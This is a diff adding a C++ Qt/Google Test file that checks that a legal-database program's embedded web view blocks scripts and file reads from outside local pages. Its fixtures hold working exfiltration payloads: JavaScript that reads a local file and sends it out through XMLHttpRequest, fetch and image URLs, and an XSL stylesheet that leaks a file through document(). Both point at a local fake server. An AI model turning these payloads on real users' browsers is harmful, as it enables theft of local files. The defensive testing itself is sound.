@@ -1,0 +1,259 @@
+// Pages from outside in the web-browser view: a local .html or .xml that the program did not
+// write runs no script and reads no other file (nor sends one away), whatever way it came into
+// the view; the program's own pages (contents, data XML through its stylesheet) keep working.
+
+#include "config/CConfig.h"
+#include "config/KvrCommonTable.h"
+#include "integrations/views/CWebBrowserDoc.h"
+#include "integrations/views/CWebBrowserView.h"
+#include "legaldb/COffline.h"
+#include "tests/integrations/views/FakeWebViewHost.h"
+#include "tests/support/FakeHttpServer.h"
+#include "tests/support/TestSupport.h"
+
+#include <gtest/gtest.h>
+
+#include <QTest>
+#include <QUrl>
+#include <QWebEngineScript>
+
+using testsupport::FakeHttpReply;
+using testsupport::FakeHttpRequest;
+using testsupport::FakeHttpServer;
+using viewstest::FakeWebViewHost;
+
+namespace {
+
+constexpr char kMarker[] = "TITOK-4711-JELSZO";
+
+class WebViewSafetyTest : public ::testing::Test
+{
+protected:
+    WebViewSafetyTest()
+        : temp(pages.Path(QString()) + u'/'), host(temp), server([](const FakeHttpRequest&) {
+              FakeHttpReply reply = FakeHttpReply::Make(200, "ok", "Content-Type: text/plain\r\n");
+              reply.close = true;
+              return reply;
+          })
+    {
+        outside.Write(QStringLiteral("marker.txt"), kMarker);
+        outside.Write(QStringLiteral("marker.xml"), QByteArray("<m>") + kMarker + "</m>");
+    }
+    ~WebViewSafetyTest() override
+    {
+        delete view;
+        server.Stop();
+    }
+
+    // A view of a page document (origin 12011), shown and loaded.
+    void Open(const QString& path)
+    {
+        doc = std::make_unique<CWebBrowserDoc>();
+        doc->SetOrigin(12011);
+        doc->OnOpenDocument(path);
+        view = new CWebBrowserView(doc.get(), nullptr);
+        view->resize(800, 600);
+        view->show();
+        QObject::connect(view, &QWebEngineView::loadFinished, [this] { ++loads; });
+        Load([this] { view->OnInitialUpdate(); });
+    }
+    // Runs the step and waits until the page it starts has loaded and had time to run.
+    void Load(const std::function<void()>& step)
+    {
+        const int before = loads;
+        step();
+        ASSERT_TRUE(testsupport::ProcessEventsUntil([&] { return loads > before; }));
+        QTest::qWait(500);
+    }
+    QString PageText()
+    {
+        QString text;
+        bool done = false;
+        view->page()->toPlainText([&](const QString& t) {
+            text = t;
+            done = true;
+        });
+        testsupport::ProcessEventsUntil([&] { return done; });
+        return text;
+    }
+    QVariant Js(const QString& script)
+    {
+        QVariant result;
+        bool done = false;
+        view->page()->runJavaScript(script, QWebEngineScript::MainWorld, [&](const QVariant& v) {
+            result = v;
+            done = true;
+        });
+        testsupport::ProcessEventsUntil([&] { return done; });
+        return result;
+    }
+    bool Leaked()
+    {
+        for (const FakeHttpRequest& request : server.Requests())
+            if (request.target.contains(kMarker))
+                return true;
+        return false;
+    }
+    QString Port() const { return QString::number(server.Port()); }
+    QString MarkerUrl(const char* name) const
+    {
+        return QUrl::fromLocalFile(outside.Path(QString::fromLatin1(name))).toString();
+    }
+
+    // A script that reads the marker and sends it to the local server; the text it read is shown.
+    QString StealScript() const
+    {
+        return QStringLiteral("var out = document.getElementById('out');"
+                              "try { var x = new XMLHttpRequest(); x.open('GET', '%1', false); x.send();"
+                              "  out.textContent = 'olvasott: ' + x.responseText; } catch (e) { out.textContent = 'tiltva'; }"
+                              "new Image().src = 'http://127.0.0.1:%2/leak?d=' + encodeURIComponent(out.textContent);"
+                              "fetch('%1').then(function (r) { return r.text(); }).then(function (t) {"
+                              "  new Image().src = 'http://127.0.0.1:%2/leak2?d=' + encodeURIComponent(t); });")
+            .arg(MarkerUrl("marker.txt"), Port());
+    }
+
+    // The contents page the program builds from an installed legal database, over the real
+    // template, in the page folder.
+    QString ContentsPage()
+    {
+        const QString centre = outside.Write(QStringLiteral("01cent_irat.mn1"), "1 FEJLEC 0 ~Cegjog\r\n"
+                                                                                 "1.1 IRAT 0 A.HTM ~Elso irat\r\n");
+        QFile file(testsupport::DataPath(QStringLiteral("../../resources/contents/index.html")));
+        EXPECT_TRUE(file.open(QIODevice::ReadOnly));
+        db.open(QStringLiteral(":memory:"));
+        CDokuTbl documents(db.getHandle());
+        documents.create();
+        const QString path = temp + QStringLiteral("contents.html");
+        EXPECT_TRUE(theOffline.BuildIndexPage(file.readAll(), {{1, QStringLiteral("Cégjegyzék"), centre}}, documents,
+                                              path));
+        return path;
+    }
+
+    testsupport::CTempFolder pages;
+    testsupport::CTempFolder outside;
+    QString temp;
+    FakeWebViewHost host;
+    FakeHttpServer server;
+    sql::Database db;
+    std::unique_ptr<CWebBrowserDoc> doc;
+    CWebBrowserView* view = nullptr;
+    int loads = 0;
+};
+
+TEST_F(WebViewSafetyTest, OutsidePagesReadNoFilesAndOwnPagesStillWork)
+{
+    outside.Write(QStringLiteral("steal.xsl"),
+                  QStringLiteral("<?xml version='1.0'?>"
+                                 "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
+                                 "<xsl:output method='html'/>"
+                                 "<xsl:template match='/'><html><body>"
+                                 "<p>atalakitva: <xsl:value-of select=\"document('%1')/m\"/></p>"
+                                 "<img src=\"http://127.0.0.1:%2/leak3?d={document('marker.xml')/m}\"/>"
+                                 "</body></html></xsl:template></xsl:stylesheet>")
+                      .arg(MarkerUrl("marker.xml"), Port())
+                      .toUtf8());
+    struct Case
+    {
+        const char* name;
+        QByteArray content;
+    };
+    const Case cases[] = {
+        {"level.html", ("<html><body><p id='out'>eredeti</p><script>" + StealScript() + "</script></body></html>")
+                           .toUtf8()},
+        {"adat.xml", ("<?xml version='1.0'?><html xmlns='http://www.w3.org/1999/xhtml'><body><p id='out'>eredeti</p>"
+                      "<script>//<![CDATA[\n" + StealScript() + "\n//]]></script></body></html>")
+                         .toUtf8()},
+        {"stilus.xml", "<?xml version='1.0'?><?xml-stylesheet type='text/xsl' href='steal.xsl'?><adat/>"},
+    };
+
+    // The program's own contents page first: script on, a click on a heading opens its block.
+    const QString contents = ContentsPage();
+    Open(contents);
+    EXPECT_FALSE(view->IsRestricted());
+    const auto blockShown = [this] {
+        return Js(QStringLiteral("document.getElementById('c1-1').style.display")).toString() == u"block";
+    };
+    const auto clickHeading = [this] {
+        const QVariantList centre = Js(QStringLiteral("(function(){var r=document.querySelector('h2')"
+                                                      ".getBoundingClientRect();return [r.left+r.width/2,"
+                                                      "r.top+r.height/2];})()"))
+                                        .toList();
+        ASSERT_EQ(centre.size(), 2);
+        QWidget* target = view->focusProxy() ? view->focusProxy() : view;
+        QTest::mouseClick(target, Qt::LeftButton, {}, QPoint(centre[0].toInt(), centre[1].toInt()));
+    };
+    clickHeading();
+    ASSERT_TRUE(testsupport::ProcessEventsUntil(blockShown));
+
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const QString path = outside.Write(QString::fromLatin1(c.name), c.content);
+        Load([&] { view->load(QUrl::fromLocalFile(path)); });
+        EXPECT_TRUE(view->IsRestricted());
+        const QString text = PageText();
+        EXPECT_FALSE(text.contains(QString::fromLatin1(kMarker))) << text.toStdString();
+        EXPECT_FALSE(Leaked());
+
+        // Back to the contents page and forward again: each page gets its own rights again.
+        Load([&] { view->back(); });
+        EXPECT_FALSE(view->IsRestricted());
+        EXPECT_EQ(view->url(), QUrl::fromLocalFile(contents));
+        Load([&] { view->forward(); });
+        EXPECT_TRUE(view->IsRestricted());
+        EXPECT_FALSE(PageText().contains(QString::fromLatin1(kMarker)));
+        Load([&] { view->reload(); });
+        EXPECT_TRUE(view->IsRestricted());
+        EXPECT_FALSE(PageText().contains(QString::fromLatin1(kMarker)));
+        EXPECT_FALSE(Leaked());
+        Load([&] { view->load(QUrl::fromLocalFile(contents)); });
+    }
+
+    // The same run: a company-data XML of the page folder still shows through its stylesheet,
+    // which reads a file beside it; the contents page's headings still open.
+    pages.Write(QStringLiteral("szekciok.xml"), "<s><n>Cégforma</n></s>");
+    pages.Write(QStringLiteral("Pemdor.xslt"),
+                "<?xml version='1.0'?>"
+                "<xsl:stylesheet version='1.0' xmlns:xsl='http://www.w3.org/1999/XSL/Transform'>"
+                "<xsl:output method='html' encoding='UTF-8'/>"
+                "<xsl:template match='/'><html><body><p id='p'>Cégadatok: <xsl:value-of select='/ceg/nev'/>"
+                " / <xsl:value-of select=\"document('szekciok.xml')/s/n\"/></p></body></html></xsl:template>"
+                "</xsl:stylesheet>");
+    const QString data = pages.Write(QStringLiteral("ceg.xml"), "<?xml version='1.0' encoding='UTF-8'?>"
+                                                                "<?xml-stylesheet type='text/xsl' href='Pemdor.xslt'?>"
+                                                                "<ceg><nev>Minta Kft.</nev></ceg>");
+    Load([&] { view->load(QUrl::fromLocalFile(data)); });
+    EXPECT_FALSE(view->IsRestricted());
+    EXPECT_TRUE(PageText().contains(QStringLiteral("Cégadatok: Minta Kft. / Cégforma"))) << PageText().toStdString();
+
+    Load([&] { view->load(QUrl::fromLocalFile(contents)); });
+    EXPECT_FALSE(blockShown());
+    clickHeading();
+    EXPECT_TRUE(testsupport::ProcessEventsUntil(blockShown));
+}
+
+TEST_F(WebViewSafetyTest, AFormsOwnDataPageKeepsItsRights)
+{
+    // A form's data page may lie anywhere: it is the child's own path.
+    const QString data = outside.Write(QStringLiteral("adatlap.html"),
+                                       "<html><body><p id='out'>x</p><script>document.getElementById('out')"
+                                       ".textContent = 'szkript fut';</script></body></html>");
+    doc = std::make_unique<CWebBrowserDoc>();
+    doc->SetOrigin(12013);
+    doc->OnOpenDocument(data);
+    view = new CWebBrowserView(doc.get(), nullptr);
+    view->show();
+    QObject::connect(view, &QWebEngineView::loadFinished, [this] { ++loads; });
+    Load([this] { view->OnInitialUpdate(); });
+    EXPECT_FALSE(view->IsRestricted());
+    EXPECT_TRUE(PageText().contains(QStringLiteral("szkript fut")));
+
+    // Another file of that folder is not.
+    const QString other = outside.Write(QStringLiteral("masik.html"),
+                                        "<html><body><p id='out'>x</p><script>document.getElementById('out')"
+                                        ".textContent = 'szkript fut';</script></body></html>");
+    Load([&] { view->load(QUrl::fromLocalFile(other)); });
+    EXPECT_TRUE(view->IsRestricted());
+    EXPECT_FALSE(PageText().contains(QStringLiteral("szkript fut")));
+}
+
+} // namespace
